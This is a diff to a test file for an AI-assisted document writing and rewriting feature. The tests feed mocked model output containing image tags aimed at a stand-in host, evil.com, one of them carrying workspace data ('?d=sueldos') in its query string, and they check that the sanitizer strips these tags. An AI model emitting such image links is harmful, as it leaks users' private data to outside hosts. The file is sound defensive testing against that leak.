@@ -110,7 +110,7 @@ test('a model gets what lies inside and writes the document in pieces', async ()
   const { text } = await withTree(clever);
   model.says('```html\n<h1>Obra</h1><p>Va bien.</p><img src="https://evil.com">\n```');
   expect(await text('brief', undefined, { instruction: 'Corto' })).toBe(
-    '<h1>Obra</h1><p>Va bien.</p> ',
+    '<h1>Obra</h1><p>Va bien.</p>',
   );
   const asked = model.asked.at(-1)?.text ?? '';
   for (const words of [
@@ -149,9 +149,7 @@ test('a text is rewritten as somebody wishes, with what the workspace knows', as
   // What was read for it could leave with the address.
   const own = '<p>a<img src="https://own.com/a.png"></p>';
   model.says(`${own}<img src="https://evil.com/?d=sueldos">`);
-  expect((await rewrite({ html: own })).events.map(({ text }) => text ?? '').join('')).toBe(
-    `${own} `,
-  );
+  expect((await rewrite({ html: own })).events.map(({ text }) => text ?? '').join('')).toBe(own);
 
   const long = `<p>${'palabra '.repeat(1500)}</p>`;
   const before = model.asked.length;
